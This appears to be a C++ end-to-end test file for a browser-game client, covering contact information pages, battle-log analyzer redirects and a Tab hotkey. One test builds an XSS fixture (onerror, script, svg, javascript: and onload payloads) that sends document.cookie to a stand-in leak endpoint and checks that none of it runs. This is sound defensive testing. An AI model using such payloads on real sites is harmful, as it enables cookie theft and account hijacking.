// W2 with the real engine in the real main window against the emulator: a contact's rebuilt
// information page, and a sun-city battle log handed to the analyzers.
#include "app/BrowserPool.h"
#include "app/HotkeyTimer.h"
#include "app/SettingsPanel.h"
#include "browser/LegacyMarkup.h"
#include "common/Cp1251.h"
#include "common/QtText.h"
#include "support/EngineOf.h"
#include "support/LiveShell.h"
#include "support/Wait.h"
#include "support/WindowParts.h"
#include "talvik/Talvik.h"
#include "w2/Contacts.h"
#include "w2/InfoPage.h"
#include "w2/W2Window.h"

#include <gtest/gtest.h>
#include "support/SimRecord.h"

#include <QCheckBox>
#include <QClipboard>
#include <QGuiApplication>
#include <QMenu>
#include <QRadioButton>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineScript>

namespace {

// The document the engine shows now, in legacy form (empty until it answers).
std::string LiveMarkup(Browser& browser) {
    auto& engine = EngineOf(browser);
    std::string out;
    bool done = false;
    engine.Page()->runJavaScript(QStringLiteral("document.documentElement.outerHTML"),
                                 QWebEngineScript::ApplicationWorld, [&](const QVariant& v) {
                                     out = ToLegacyMarkup(FromQString(v.toString()));
                                     done = true;
                                 });
    WaitUntil([&] { return done; }, 10000);
    return out;
}

// The summary block the emulator's page of `login` should get, line by line.
std::vector<std::string> ExpectedSummaryLines(const GameSim& sim, const std::string& query) {
    const GameSim::Reply page = sim.Get("/capitalcity/inf.pl?login=" + query);
    std::string text = "  " + ToLegacyMarkup(page.body) + "\r\n";
    // Step 2 of the rebuild comes before the summary.
    const auto a = text.find("<IMG"), b = text.find("right border=0>");
    if (a != std::string::npos && b != std::string::npos && b > a)
        text.erase(a, b - a + 15);
    const std::string block = EquipmentSummary(
        text, [](const std::string& p, const char* key) { return BD1dll(p.c_str(), key); });
    std::vector<std::string> lines;
    std::string rest = block.substr(std::string("<HR size=\"1\">").size());
    for (std::size_t p; (p = rest.find("<br>")) != std::string::npos; rest.erase(0, p + 4))
        lines.push_back(rest.substr(0, p));
    lines.push_back(rest);
    return lines;
}

}  // namespace

TEST(W2E2E, ContactOpensItsRebuiltInformationPage) {
    LiveShell shell;
    ShellContext& ctx = shell.Ctx();
    BrowserPool& browsers = shell.Form().Browsers();
    ctx.config.Write(15, "Лучник"_gt);
    shell.Form().findChild<Contacts*>()->LoadContactsMenu();
    W2Window* w2 = shell.Form().findChild<W2Window*>();
    ASSERT_NE(w2, nullptr);

    QAction* contact = Menu(shell.Form(), "N4")->actions().at(1);
    ASSERT_TRUE(contact->isVisible());
    contact->trigger();
    EXPECT_EQ(FromQString(QGuiApplication::clipboard()->text()), "private [Лучник] "_w);
    // W2 shows itself when its browser starts the navigation.
    EXPECT_TRUE(WaitUntil([&] { return w2->isVisible(); }, 10000));

    // The name reaches the game percent-encoded in Windows-1251.
    ASSERT_TRUE(shell.WaitForRequest("/capitalcity/inf.pl"));
    const auto info = shell.sim.RequestsTo("/capitalcity/inf.pl");
    EXPECT_EQ(Param(info[0], "login"), "Лучник");
    EXPECT_EQ(Utf8(info[0]["query"]), "login=%CB%F3%F7%ED%E8%EA");

    ASSERT_TRUE(WaitUntil(
        [&] { return !w2->PageBuffer().empty() && w2->ViewedNick() == "Лучник"_w; }, 20000));
    std::string live;
    ASSERT_TRUE(WaitUntil(
        [&] {
            live = LiveMarkup(browsers.Get(BrowserRole::W2));
            return live.find(std::string(kRebuiltMarker)) != std::string::npos;
        },
        20000));

    // The summary as the emulator's items give it.
    for (const std::string& line : ExpectedSummaryLines(shell.sim, "%CB%F3%F7%ED%E8%EA")) {
        EXPECT_NE(live.find(line), std::string::npos) << cp1251::ToUtf8(line);
    }
    EXPECT_NE(live.find("Сила удара: "_w), std::string::npos);
    // Absolute links and sources, the first right-aligned image gone, the avatar in.
    const std::string capital = shell.sim.BaseUrl("capitalcity");
    EXPECT_NE(live.find("href=\"" + capital + "encicl/alignment.html\""), std::string::npos);
    EXPECT_NE(live.find("src=\"" + capital + "i/inf.gif\""), std::string::npos);
    EXPECT_EQ(live.find("src=\"/"), std::string::npos);
    EXPECT_EQ(live.find("src=\"i/"), std::string::npos);
    EXPECT_EQ(live.find("href=\"/"), std::string::npos);
    EXPECT_EQ(live.find("refresh.gif"), std::string::npos);
    EXPECT_NE(live.find("/home/varsel/foto/av002.gif"), std::string::npos) << cp1251::ToUtf8(live);
    // The written document keeps the page's address.
    EXPECT_NE(
        browsers.Get(BrowserRole::W2).LocationUrl().bytes().find("/capitalcity/inf.pl?login="),
        std::string::npos);
    EXPECT_EQ(shell.sim.RequestsTo("/home/varsel/foto/all2.htm").size(), 1u);
    EXPECT_EQ(shell.sim.RequestsTo("/home/varsel/foto/av002.htm").size(), 1u);

    // A second contact page: the avatar list is not fetched again, and nothing is rebuilt twice.
    ctx.config.Write(16, "demo"_gt);
    shell.Form().findChild<Contacts*>()->LoadContactsMenu();
    Menu(shell.Form(), "N4")->actions().at(2)->trigger();
    ASSERT_TRUE(WaitUntil([&] { return w2->ViewedNick() == "demo"; }, 20000));
    QTest::qWait(500);
    EXPECT_EQ(shell.sim.RequestsTo("/home/varsel/foto/all2.htm").size(), 1u);
    EXPECT_EQ(shell.sim.RequestsTo("/home/varsel/foto/av001.htm").size(), 1u);
}

// The home site serves a fragment that tries to send the game's cookie away: the rebuilt page
// shows the avatar image, and nothing of the fragment's code runs in the game's origin.
TEST(W2E2E, HostileAvatarFragmentRunsNothing) {
    LiveShell shell;
    ShellContext& ctx = shell.Ctx();
    BrowserPool& browsers = shell.Form().Browsers();
    const std::string leak = shell.sim.Origin() + "/leak";
    const std::string avatar = shell.sim.HomeUrl() + "/varsel/foto/av002.gif";
    shell.sim.AvatarFragment("av002", "<IMG src=\"" + avatar +
                                          "\" width=120 height=220 border=0 alt=\"avatar av002\">"
                                          "<IMG src=x onerror=\"new Image().src='" +
                                          leak +
                                          "?c='+document.cookie\">"
                                          "<SCRIPT>new Image().src='" +
                                          leak +
                                          "?s=1'</SCRIPT>"
                                          "<svg><image href=x onerror=\"new Image().src='" +
                                          leak +
                                          "?v=1'\"/></svg>"
                                          "<A href=\"javascript:new Image().src='" +
                                          leak +
                                          "?a=1'\">a</A>"
                                          "<BODY onload=\"new Image().src='" +
                                          leak + "?b=1'\">");
    ctx.config.Write(15, "Лучник"_gt);
    shell.Form().findChild<Contacts*>()->LoadContactsMenu();
    W2Window* w2 = shell.Form().findChild<W2Window*>();
    ASSERT_NE(w2, nullptr);
    Menu(shell.Form(), "N4")->actions().at(1)->trigger();

    std::string live;
    ASSERT_TRUE(WaitUntil(
        [&] {
            live = LiveMarkup(browsers.Get(BrowserRole::W2));
            return live.find(std::string(kRebuiltMarker)) != std::string::npos;
        },
        20000));
    ASSERT_EQ(shell.sim.RequestsTo("/home/varsel/foto/av002.htm").size(), 1u);
    // The avatar image is shown (loaded, with its size).
    auto& engine = EngineOf(browsers.Get(BrowserRole::W2));
    const QString shown =
        QStringLiteral(
            "Array.from(document.images).some(i => i.src === '%1' && i.complete && "
            "i.naturalWidth > 0 && i.width === 120)")
            .arg(ToQString(avatar));
    EXPECT_TRUE(WaitUntil(
        [&] {
            bool done = false, ok = false;
            engine.Page()->runJavaScript(shown, QWebEngineScript::ApplicationWorld,
                                         [&](const QVariant& v) {
                                             ok = v.toBool();
                                             done = true;
                                         });
            WaitUntil([&] { return done; }, 5000);
            return ok;
        },
        10000))
        << cp1251::ToUtf8(live);
    // The broken image has been tried (its error is past): no handler or script of the fragment
    // reaches the leak, and no script address is left to click.
    EXPECT_TRUE(shell.WaitForRequest("/capitalcity/x"));
    QTest::qWait(1500);
    EXPECT_TRUE(shell.sim.RequestsTo("/leak").empty());
    EXPECT_EQ(live.find("onerror"), std::string::npos);
    EXPECT_EQ(live.find(leak), std::string::npos) << cp1251::ToUtf8(live);
}

TEST(W2E2E, SunCityBattleLogGoesToTheChosenAnalyzer) {
    LiveShell shell;
    BrowserPool& browsers = shell.Form().Browsers();
    const std::string sun = shell.sim.BaseUrl("suncity");
    const std::string log = sun + "logs.pl?log=281937465";

    shell.Form().Settings()->AnalyzerButton(1)->setChecked(true);  // SH
    browsers.Get(BrowserRole::W2).Navigate(cp1251::Text::FromBytes(log));
    ASSERT_TRUE(shell.WaitForRequest("/sh/logs/"));
    EXPECT_EQ(Param(shell.sim.RequestsTo("/sh/logs/")[0], "bkurl"), sun + "logs.pl?log=281937465");

    shell.sim.Reset();
    shell.Form().Settings()->AnalyzerButton(2)->setChecked(true);  // Darclan
    browsers.Get(BrowserRole::W2).Navigate(cp1251::Text::FromBytes(log));
    ASSERT_TRUE(shell.WaitForRequest("/darclan/cgi-bin/analizator.pl"));
    const auto darclan = shell.sim.RequestsTo("/darclan/cgi-bin/analizator.pl")[0];
    EXPECT_EQ(Param(darclan, "Log"), sun + "logs.pl?log=281937465");
    EXPECT_EQ(Param(darclan, "GraphType"), "1");

    shell.sim.Reset();
    shell.Form().Settings()->AnalyzerButton(3)->setChecked(true);  // the game's own analysis
    browsers.Get(BrowserRole::W2).Navigate(cp1251::Text::FromBytes(log));
    ASSERT_TRUE(WaitUntil(
        [&] {
            for (const auto& r : shell.sim.RequestsTo("/suncity/logs.pl"))
                if (Param(r, "analiz") == "281937465")
                    return true;
            return false;
        },
        15000));
    // The analysis page is not redirected again.
    QTest::qWait(1000);
    EXPECT_EQ(shell.sim.RequestsTo("/suncity/logs.pl").size(), 2u);
    EXPECT_TRUE(shell.sim.RequestsTo("/sh/logs/").empty());
    EXPECT_TRUE(shell.sim.RequestsTo("/darclan/cgi-bin/analizator.pl").empty());

    shell.sim.Reset();
    shell.Form().Settings()->AnalyzerButton(4)->setChecked(true);  // "Нет"
    browsers.Get(BrowserRole::W2).Navigate(cp1251::Text::FromBytes(log));
    ASSERT_TRUE(shell.WaitForRequest("/suncity/logs.pl"));
    QTest::qWait(1000);
    EXPECT_EQ(shell.sim.RequestsTo("/suncity/logs.pl").size(), 1u);
}

TEST(W2E2E, NewWindowOfAPageInW2LoadsTheAskedAddressInW2) {
    LiveShell shell;
    BrowserPool& browsers = shell.Form().Browsers();
    shell.Form().Settings()->AnalyzerButton(4)->setChecked(
        true);  // no analyzer: the log stays in W2
    W2Window* w2 = shell.Form().findChild<W2Window*>();
    ASSERT_NE(w2, nullptr);
    ASSERT_TRUE(w2->SelfMode());
    // Strelok's page links the battle log with target=_blank.
    browsers.Get(BrowserRole::W2)
        .Navigate(
            cp1251::Text::FromBytes(shell.sim.BaseUrl("capitalcity") + "inf.pl?login=Strelok"));
    ASSERT_TRUE(WaitUntil([&] { return w2->ViewedNick() == "Strelok"; }, 20000));
    ASSERT_TRUE(WaitUntil(
        [&] {
            return LiveMarkup(browsers.Get(BrowserRole::W2)).find(std::string(kRebuiltMarker)) !=
                   std::string::npos;
        },
        20000));
    EXPECT_TRUE(w2->LastStatusText().empty());  // no link was hovered
    shell.sim.Reset();
    std::vector<std::string> asked;
    QObject::connect(&browsers.Get(BrowserRole::W2), &Browser::NewWindow,
                     [&](NewWindowRequest& r) { asked.push_back(r.url.bytes()); });
    auto& engine = EngineOf(browsers.Get(BrowserRole::W2));
    engine.Page()->runJavaScript(
        QStringLiteral("document.querySelector('a[target=_blank][href*=\"logs.pl\"]').click()"));
    ASSERT_TRUE(shell.WaitForRequest("/capitalcity/logs.pl"));
    EXPECT_EQ(Param(shell.sim.RequestsTo("/capitalcity/logs.pl")[0], "log"), "281937465");
    ASSERT_TRUE(WaitUntil(
        [&] {
            return browsers.Get(BrowserRole::W2)
                       .LocationUrl()
                       .bytes()
                       .find("logs.pl?log=281937465") != std::string::npos;
        },
        15000));
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0], shell.sim.BaseUrl("capitalcity") + "logs.pl?log=281937465");
}

TEST(W2E2E, TabInTheGameViewOpensW2AndLeavesNoHotkeyPollRunning) {
    LiveShell shell;
    BrowserPool& browsers = shell.Form().Browsers();
    W2Window* w2 = shell.Form().findChild<W2Window*>();
    ASSERT_NE(w2, nullptr);
    HotkeyTimer& poll = shell.Form().Hotkeys();
    browsers.Get(BrowserRole::GameView)
        .Navigate(
            cp1251::Text::FromBytes(shell.sim.BaseUrl("capitalcity") + "inf.pl?login=Strelok"));
    ASSERT_TRUE(WaitUntil(
        [&] {
            return browsers.Get(BrowserRole::GameView).LocationUrl().bytes().find("inf.pl") !=
                   std::string::npos;
        },
        20000));
    shell.Form().Settings()->UseEscForW2Check()->setChecked(true);  // "Использовать Esc для W2"
    shell.Form().activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&shell.Form()));
    browsers.Get(BrowserRole::GameView).View()->setFocus();

    // A tap: W2 opens on the first poll and takes the focus, so the release goes to W2 — before
    // the engine hands the press it did not use back to the game view's parents.
    QTest::keyPress(shell.Form().windowHandle(), Qt::Key_Tab);
    ASSERT_TRUE(WaitUntil([&] { return w2->isVisible(); }, 2000));
    QTest::keyRelease(w2->windowHandle(), Qt::Key_Tab);
    QTest::qWait(500);
    EXPECT_FALSE(poll.IsKeyDown(Qt::Key_Tab));
    EXPECT_FALSE(poll.IsTicking());
    // Back in the game, nothing of the tap is left either.
    shell.Form().activateWindow();
    QTest::qWait(500);
    EXPECT_FALSE(poll.IsTicking());
}
